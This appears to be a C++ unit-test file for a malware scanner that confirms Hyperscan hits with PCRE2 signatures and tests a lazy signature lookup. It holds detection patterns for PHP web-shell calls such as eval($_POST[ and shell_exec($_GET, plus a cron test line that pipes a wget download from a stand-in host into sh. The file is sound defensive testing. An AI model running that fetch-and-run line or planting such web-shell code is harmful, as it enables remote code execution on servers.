// The inline-confirmed pass and the lazy per-id lookup.
#include <fmt/format.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <atomic>
#include <filesystem>
#include <stdexcept>
#include <thread>

#include "hyperscan/hyperscan.hpp"
#include "support/log_lines.hpp"
#include "signatures/pattern_compile.hpp"
#include "tools/hs_fixture_writer.hpp"
#include "tools/sigdb_writer.hpp"

namespace tarnwick::hyperscan {
namespace {

namespace fs = std::filesystem;
namespace tt = test_tools;
using detection::DetectionCategory;
using signatures::ListId;
using test_support::LogLines;

// Raw lists and a name table built in memory, as the database reader gives.
struct RawSet {
  // The two members belong together: raw holds the patterns by list, and names finds a pattern's
  // name through its CRC-32.
  signatures::RawPatterns raw;
  signatures::SignatureNameTable names;
  // Fills both members and returns the set so that calls can be chained. As the name is stored
  // under the pattern's checksum, adding the same pattern again with another name replaces the
  // name for both entries.
  RawSet& add(ListId list, const std::string& pattern, const std::string& name) {
    raw.lists[static_cast<std::size_t>(list)].push_back(pattern);
    names[signatures::pattern_crc32(pattern)] = name;
    return *this;
  }
};

// Builds the same patterns in two layouts, "split" and "combined", and one lookup that serves
// both. The ids written here and the numbers inside the signature names must agree, or a hit finds
// no signature to confirm it.
class InlineVerifyTest : public ::testing::Test {
 protected:
  void SetUp() override {
    dir_ = fs::temp_directory_path() /
           fmt::format("tw_iv_{}_{}", ::getpid(),
                       ::testing::UnitTest::GetInstance()->current_test_info()->name());
    fs::remove_all(dir_);
    // Hyperscan patterns are broader than the signatures they stand for, so
    // both confirmations and false positives happen.
    tt::HsFixtureSet set;
    // Id 1003 has no signature in the lookup below, which gives UnknownIdIsSkipped its case.
    set.php = {{R"(eval\s*\()", 1001}, {R"(assert\s*\()", 1002}, {R"(gzinflate)", 1003}};
    set.js = {{R"(document\.write)", 2001}};
    set.sus = {{R"(shell_exec)", 4001}};
    set.cron = {{R"(wget)", 3001}};
    ASSERT_EQ(tt::write_hs_fixture_set(dir_ / "split", set, tt::HsForm::Image), "");
    tt::HsFixtureSet combined;
    combined.combined = set.php;
    combined.combined.insert(combined.combined.end(), set.js.begin(), set.js.end());
    combined.combined.insert(combined.combined.end(), set.sus.begin(), set.sus.end());
    // Cron patterns keep their own database in the combined layout too, and are not merged with
    // the other three families.
    combined.cron = set.cron;
    ASSERT_EQ(tt::write_hs_fixture_set(dir_ / "combined", combined, tt::HsForm::Image), "");

    RawSet r;
    // The id is the number in the name: "SMW-INJ-1001-php.post-1" answers hits of pattern 1001.
    // Each signature demands more text than its Hyperscan pattern, so "eval(1)" is a hit that
    // PCRE2 rejects.
    r.add(ListId::FlexDbShe, R"(eval\(\$_POST\[)", "SMW-INJ-1001-php.post-1")
        .add(ListId::FlexDbShe, R"(assert\(\$_REQUEST)", "SMW-INJ-1002-php.assert-1")
        .add(ListId::JsVirSig, R"(document\.write\(unescape)", "SMW-JS-2001-js.unescape-1")
        .add(ListId::SusDb, R"(shell_exec\(\$_GET)", "SMW-SUS-4001-sus.shell-1")
        .add(ListId::CronDb, R"(wget\s+http\S+\s*\|\s*sh)", "SMW-CRON-3001-cron.wget-1");
    lookup_ = LazyVerifyLookup::from_raw_patterns(r.raw, r.names, 2);
  }
  void TearDown() override { fs::remove_all(dir_); }

  HyperscanEngine engine(const std::string& sub) {
    auto loaded = HyperscanEngine::load(dir_ / sub);
    EXPECT_TRUE(loaded && *loaded);
    return std::move(**loaded);
  }

  // The defaults are a path that is no cron path and no suspicious family, so a test that needs
  // either has to ask for it.
  InlineVerifyResult run(const HyperscanEngine& e, std::string_view raw, std::string_view norm,
                         std::string_view path = "/var/www/a.php", bool sus = false) {
    return e.scan_inline_verify(raw, norm, *lookup_, pcre2_utils::scanning_context(), path, sus);
  }

  fs::path dir_;
  std::shared_ptr<LazyVerifyLookup> lookup_;
};

TEST_F(InlineVerifyTest, ConfirmedHitBecomesTheDetection) {
  const auto e = engine("split");
  const std::string text = "<?php /* x */ eval($_POST['c']);";
  const auto r = run(e, text, text);
  ASSERT_TRUE(r.detection);
  EXPECT_EQ(r.detection->name, "SMW-INJ-1001-php.post-1");
  // The signature's own id is the checksum of the bare pattern, without the ~ and the flags. It is
  // not the number 1001 that Hyperscan reports.
  EXPECT_EQ(r.detection->sig_id, signatures::pattern_crc32(R"(eval\(\$_POST\[)"));
  // The text before eval is 14 bytes long, so the offset is 14, and the length is the 12 bytes of
  // "eval($_POST[". Both come from the PCRE2 match and not from the shorter Hyperscan hit.
  EXPECT_EQ(r.detection->offset, text.find("eval"));
  EXPECT_EQ(r.detection->length, std::string_view("eval($_POST[").size());
  EXPECT_EQ(r.detection->category, DetectionCategory::PhpMalware);
  // The scan uses the path to decide about cron but does not copy it into the detection.
  EXPECT_EQ(r.detection->path, "");
  // Pass 0 is the normalised content, 1 the raw content, and 2 means that no pass found anything.
  // Raw and normalised are equal here, so the raw pass is skipped.
  EXPECT_EQ(r.detection_pass, 0);
  EXPECT_TRUE(r.raw_skipped);
  EXPECT_EQ(r.pcre_confirms, 1u);
}

TEST_F(InlineVerifyTest, FalsePositivesAreCountedAndTheScanGoesOn) {
  const auto e = engine("split");
  LogLines log;
  // "eval(" hits id 1001 twice without the signature's $_POST[; then
  // assert( hits 1002, which PCRE2 confirms.
  const std::string text = "eval(1); eval (2); assert($_REQUEST['x']);";
  const auto r = run(e, text, text);
  ASSERT_TRUE(r.detection);
  EXPECT_EQ(r.detection->name, "SMW-INJ-1002-php.assert-1");
  // The three hits are "eval(", "eval (" and "assert(". Each has a known id and so costs one PCRE2
  // attempt; the first two are rejected and the third is confirmed.
  EXPECT_EQ(r.hs_matches, 3u);
  EXPECT_EQ(r.pcre_attempts, 3u);
  EXPECT_EQ(r.pcre_confirms, 1u);
  EXPECT_EQ(log.count("Inline verify: HS pattern 1001 rejected by PCRE2 (false positive)"), 2u);
}

TEST_F(InlineVerifyTest, UnknownIdIsSkipped) {
  const auto e = engine("split");
  LogLines log;
  const auto r = run(e, "gzinflate('x')", "gzinflate('x')");
  EXPECT_FALSE(r.detection);
  EXPECT_EQ(r.hs_matches, 1u);
  // Without a signature there is nothing to run, so the hit is counted as a match but not as an
  // attempt.
  EXPECT_EQ(r.pcre_attempts, 0u);
  EXPECT_EQ(r.detection_pass, 2);
  EXPECT_TRUE(log.has("Unknown pattern_id 1003 in inline verify"));
  EXPECT_TRUE(log.has("Inline verify: 1 HS matches, 0 PCRE attempts, 0 confirms (no detection)"));
}

TEST_F(InlineVerifyTest, RawContentIsScannedOnlyWhenItDiffers) {
  const auto e = engine("split");
  const std::string raw = "xx eval($_POST[1])";
  const auto r = run(e, raw, "normalised without it");
  ASSERT_TRUE(r.detection);
  EXPECT_EQ(r.detection_pass, 1);
  EXPECT_EQ(r.detection->offset, 3u);  // relative to the raw content
  EXPECT_FALSE(r.raw_skipped);

  // The JavaScript database sees the normalised content only.
  const auto js = run(e, "document.write(unescape('%3c'))", "plain");
  EXPECT_FALSE(js.detection);
  EXPECT_EQ(js.hs_matches, 0u);
}

TEST_F(InlineVerifyTest, CronDatabaseOnlyForCronPaths) {
  const auto e = engine("split");
  const std::string text = "* * * * * wget http://e.vil/x | sh";
  // The same text is tried under two paths. It would match the cron signature, so the path alone
  // keeps it from being detected here.
  EXPECT_FALSE(run(e, text, text, "/var/www/html/notes.txt").detection);
  const auto r = run(e, text, text, "/var/spool/cron/crontabs/www");
  ASSERT_TRUE(r.detection);
  EXPECT_EQ(r.detection->name, "SMW-CRON-3001-cron.wget-1");
  // Cron has no category of its own and is reported as PHP malware.
  EXPECT_EQ(r.detection->category, DetectionCategory::PhpMalware);
}

// With a combined database the suspicious patterns are scanned with the
// others; their hits must still stay out of a scan that did not ask for the
// suspicious family.
TEST_F(InlineVerifyTest, SuspiciousSignaturesConfirmOnlyWhenWanted) {
  const std::string text = "<?php shell_exec($_GET['c']);";
  // The rule must not depend on the layout: in "split" the suspicious patterns have a separate
  // database, in "combined" they are scanned along with the PHP and JavaScript ones.
  for (const char* sub : {"combined", "split"}) {
    SCOPED_TRACE(sub);
    const auto e = engine(sub);
    EXPECT_FALSE(run(e, text, text, "/a.php", false).detection);
    const auto wanted = run(e, text, text, "/a.php", true);
    ASSERT_TRUE(wanted.detection);
    EXPECT_EQ(wanted.detection->category, DetectionCategory::Suspicious);
    EXPECT_EQ(wanted.detection->name, "SMW-SUS-4001-sus.shell-1");
  }
}

TEST_F(InlineVerifyTest, CombinedDatabaseConfirmsPhpAndJs) {
  const auto e = engine("combined");
  const std::string js = "document.write(unescape('%3c'))";
  const auto r = run(e, js, js);
  ASSERT_TRUE(r.detection);
  // The category follows the list the signature came from, so it stays right when one database
  // holds several families.
  EXPECT_EQ(r.detection->category, DetectionCategory::JsMalware);
}

TEST_F(InlineVerifyTest, PcreLimitDropsTheHit) {
  const auto e = engine("split");
  LogLines log;
  // With both limits at 1, PCRE2 gives up before it can finish a match. The text does contain the
  // signature, so the missing detection comes from the limit alone.
  auto tiny = pcre2_utils::Pcre2MatchContext::try_new(1, 1);
  ASSERT_TRUE(tiny);
  const std::string text = std::string(2000, ' ') + "eval($_POST[1])";
  const auto r = e.scan_inline_verify(text, text, *lookup_, *tiny, "/a.php", false);
  EXPECT_FALSE(r.detection);
  // The attempt is counted although it ended in an error, and the error goes to the log and not to
  // the caller.
  EXPECT_EQ(r.pcre_attempts, 1u);
  EXPECT_TRUE(log.has("Inline verify: PCRE2 error for pattern 1001: MatchLimitExceeded"))
      << log.all();
}

// A lookup that fails inside the callback: the failure must not unwind
// through Hyperscan, and later hits are still confirmed.
class ThrowingLookup final : public VerifyLookup {
 public:
  // The inner lookup is held by reference and must outlive this object; in the test below the
  // fixture's lookup_ does.
  explicit ThrowingLookup(const VerifyLookup& inner) : inner_(inner) {}
  const signatures::CompiledSignature* signature(std::uint32_t id) const override {
    // One id throws and the rest pass through, so the test can tell a contained failure from a
    // scan that stopped.
    if (id == 1001) throw std::runtime_error("boom");
    return inner_.signature(id);
  }

 private:
  const VerifyLookup& inner_;
};

TEST_F(InlineVerifyTest, FailureInsideTheCallbackIsContained) {
  const auto e = engine("split");
  ThrowingLookup lookup(*lookup_);
  const std::string text = "eval($_POST[1]); assert($_REQUEST[2]);";
  // The eval hit comes first in the text and throws; the assert hit after it must still be
  // confirmed. An exception passing through Hyperscan's C code would have no defined result.
  const auto r =
      e.scan_inline_verify(text, text, lookup, pcre2_utils::scanning_context(), "/a.php", false);
  ASSERT_TRUE(r.detection);
  EXPECT_EQ(r.detection->name, "SMW-INJ-1002-php.assert-1");
}

// ---- The lookup ---------------------------------------------------------

TEST(LazyVerifyLookupTest, ListsVisitedPerMode) {
  // One pattern for each of eleven lists, with the number in the name equal to the number in the
  // pattern, so an id shows which list it came from. Ids 8 to 11 are in lists that none of the
  // modes visits.
  RawSet r;
  r.add(ListId::FlexDbShe, "a1", "A-B-1-x")
      .add(ListId::XFlexDbShe, "a2", "A-B-2-x")
      .add(ListId::XXFlexDbShe, "a3", "A-B-3-x")
      .add(ListId::JsVirSig, "a4", "A-B-4-x")
      .add(ListId::XJsVirSig, "a5", "A-B-5-x")
      .add(ListId::SusDb, "a6", "A-B-6-x")
      .add(ListId::CronDb, "a7", "A-B-7-x")
      .add(ListId::DbShe, "a8", "A-B-8-x")
      .add(ListId::AdwareSig, "a9", "A-B-9-x")
      .add(ListId::PhishingSig, "a10", "A-B-10-x")
      .add(ListId::ExceptFlex, "a11", "A-B-11-x");
  // Mode 1 adds the two X lists, ids 2 and 5, and mode 2 adds the XX list, id 3. Mode 9 gives the
  // same as mode 2, so larger values act like the highest one.
  const struct {
    std::uint8_t mode;
    std::vector<std::uint64_t> ids;
  } cases[] = {{0, {1, 4, 6, 7}}, {1, {1, 2, 4, 5, 6, 7}}, {2, {1, 2, 3, 4, 5, 6, 7}},
               {9, {1, 2, 3, 4, 5, 6, 7}}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.mode);
    const auto lookup = LazyVerifyLookup::from_raw_patterns(r.raw, r.names, c.mode);
    // The size must match as well, since looking up the expected ids alone would not notice an
    // extra one such as 8.
    EXPECT_EQ(lookup->id_count(), c.ids.size());
    for (auto id : c.ids) EXPECT_NE(lookup->candidates(id), nullptr) << id;
  }
  const auto lookup = LazyVerifyLookup::from_raw_patterns(r.raw, r.names, 2);
  EXPECT_EQ(lookup->candidates(4)->front().category, DetectionCategory::JsMalware);
  EXPECT_EQ(lookup->candidates(6)->front().category, DetectionCategory::Suspicious);
  EXPECT_EQ(lookup->candidates(7)->front().category, DetectionCategory::PhpMalware);
  // Candidates keep the pattern already wrapped in delimiters and flags, which is the form the
  // compiler takes.
  EXPECT_EQ(lookup->candidates(1)->front().pattern, "~a1~msi");
}

TEST(LazyVerifyLookupTest, CountsAndCollisions) {
  LogLines log;
  RawSet r;
  // Three patterns share id 77. "NoNumberHere" and the 23-digit number, too large for a 64-bit id,
  // are the two without a numeric id. The blank pattern appears in none of the counts.
  r.add(ListId::FlexDbShe, "first", "SMW-INJ-77-a-1")
      .add(ListId::XFlexDbShe, "first", "SMW-INJ-77-a-1")  // same signature in two lists
      .add(ListId::XXFlexDbShe, "second", "OTHER-SIG-77-b-1")  // lists in visiting order
      .add(ListId::FlexDbShe, "noid", "NoNumberHere")
      .add(ListId::FlexDbShe, "huge", "A-B-99999999999999999999999-x")
      .add(ListId::FlexDbShe, "   ", "A-B-5-blank");
  // Pushed directly instead of through add(), so that no entry in the name table exists for it;
  // this is the one counted as "no name".
  r.raw.lists[static_cast<std::size_t>(ListId::FlexDbShe)].push_back("unnamed");
  const auto lookup = LazyVerifyLookup::from_raw_patterns(r.raw, r.names, 2);
  EXPECT_TRUE(log.has(
      "Inline verify lookup (lazy): 3 patterns, 1 no name, 2 no numeric ID (total 1 entries, "
      "compiled on first use)"))
      << log.all();
  // Only the change of name is a collision, not the same signature twice.
  EXPECT_EQ(log.count("Hyperscan pattern ID collision: OTHER-SIG-77-b-1 shadows SMW-INJ-77-a-1 "
                      "(id=77)"),
            1u);
  EXPECT_EQ(log.count("Hyperscan pattern ID collision"), 1u);
  // The repeated signature is kept as a candidate too, even though it is not reported as a
  // collision.
  ASSERT_EQ(lookup->candidates(77)->size(), 3u);
  // The candidate added last confirms the id.
  const auto* sig = lookup->signature(77);
  ASSERT_NE(sig, nullptr);
  EXPECT_EQ(sig->name, "OTHER-SIG-77-b-1");
  EXPECT_EQ(sig->pattern, "~second~msi");
  EXPECT_EQ(sig->id, signatures::pattern_crc32("second"));
  // An id that has no candidates gives null, the same answer as an id whose candidates all fail to
  // compile.
  EXPECT_EQ(lookup->signature(78), nullptr);
}

TEST(LazyVerifyLookupTest, UncompilableCandidateFallsBackAndFailureIsRemembered) {
  RawSet r;
  // Id 1 has three candidates, tried from the last one added: "bad(" fails, "fine" compiles, and
  // "good(" is then not reached. Id 2 has a single candidate that cannot compile.
  r.add(ListId::FlexDbShe, "good(", "A-B-1-x")  // does not compile either
      .add(ListId::FlexDbShe, "fine", "A-B-1-x")
      .add(ListId::FlexDbShe, "bad(", "A-B-1-y")
      .add(ListId::FlexDbShe, "broken[", "A-B-2-x");
  LogLines log;
  const auto lookup = LazyVerifyLookup::from_raw_patterns(r.raw, r.names, 2);
  const auto* sig = lookup->signature(1);
  ASSERT_NE(sig, nullptr);
  EXPECT_EQ(sig->pattern, "~fine~msi");
  EXPECT_TRUE(log.has("Inline verify: failed to compile pattern A-B-1-y: "));
  EXPECT_EQ(lookup->signature(2), nullptr);
  // The repeated call must be answered from the stored failure, without a second compilation.
  EXPECT_EQ(lookup->signature(2), nullptr);
  // The two failures are "bad(" and "broken[". A count of 3 would mean that id 2 was compiled
  // again or that the search went past "fine".
  EXPECT_EQ(lookup->failed_count(), 2u);  // id 2 was tried once
  EXPECT_EQ(lookup->compiled_count(), 1u);
}

TEST(LazyVerifyLookupTest, ProgressLineAtPowersOfTwoFromSixtyFour) {
  RawSet r;
  // 130 ids reach both 64 and 128 and stop well before 256, so exactly two progress lines are
  // expected.
  for (int i = 1; i <= 130; ++i) {
    r.add(ListId::FlexDbShe, fmt::format("pat{}x", i), fmt::format("A-B-{}-x", i));
  }
  const auto lookup = LazyVerifyLookup::from_raw_patterns(r.raw, r.names, 2);
  // Created after the lookup, and building it compiles nothing, so the lines counted below come
  // from the signature() calls.
  LogLines log;
  for (std::uint32_t i = 1; i <= 130; ++i) ASSERT_NE(lookup->signature(i), nullptr);
  EXPECT_EQ(log.count("ids compiled"), 2u);
  EXPECT_TRUE(log.has("Inline verify lookup (lazy): 64 of 130 ids compiled, "));
  EXPECT_TRUE(log.has("Inline verify lookup (lazy): 128 of 130 ids compiled, "));
}

TEST(LazyVerifyLookupTest, ConcurrentFirstCallersCompileOnce) {
  RawSet r;
  r.add(ListId::FlexDbShe, "x+y", "A-B-5-x");
  const auto lookup = LazyVerifyLookup::from_raw_patterns(r.raw, r.names, 2);
  std::vector<std::thread> threads;
  std::atomic<const signatures::CompiledSignature*> seen{nullptr};
  std::atomic<int> differ{0};
  // Eight threads ask for the same id while nothing is compiled yet; they must share one
  // compilation and get the same object.
  for (int t = 0; t < 8; ++t) {
    threads.emplace_back([&] {
      const auto* s = lookup->signature(5);
      const signatures::CompiledSignature* expected = nullptr;
      // The first thread to arrive stores its pointer. For the others the exchange fails and loads
      // the stored pointer into expected, so a second object for the same id is counted as a
      // difference.
      if (!seen.compare_exchange_strong(expected, s) && expected != s) ++differ;
    });
  }
  for (auto& t : threads) t.join();
  EXPECT_EQ(differ.load(), 0);
  EXPECT_EQ(lookup->compiled_count(), 1u);
}

TEST(LazyVerifyLookupTest, FromSignatureFile) {
  const auto dir = fs::temp_directory_path() / fmt::format("tw_lvl_{}", ::getpid());
  fs::create_directories(dir);
  tt::SigDb db;
  db.add(tt::SigList::FlexDbShe, R"(eval\(\$_POST)", "SMW-INJ-10-php-1");
  db.add(tt::SigList::JsVirSig, R"(unescape\()", "SMW-JS-20-js-1");
  ASSERT_TRUE(tt::write_sigdb(dir / "main.db", db));
  // Mode 0 is enough here because FlexDbShe and JsVirSig are visited in all modes, which gives the
  // two ids 10 and 20.
  auto lookup = LazyVerifyLookup::from_avdb(dir / "main.db", 0);
  ASSERT_TRUE(lookup) << lookup.error().full();
  EXPECT_EQ((*lookup)->id_count(), 2u);
  // A missing signature file is an error, whereas a missing Hyperscan database file is null
  // without one.
  EXPECT_FALSE(LazyVerifyLookup::from_avdb(dir / "absent.db", 0));
  fs::remove_all(dir);
}

}  // namespace
}  // namespace tarnwick::hyperscan
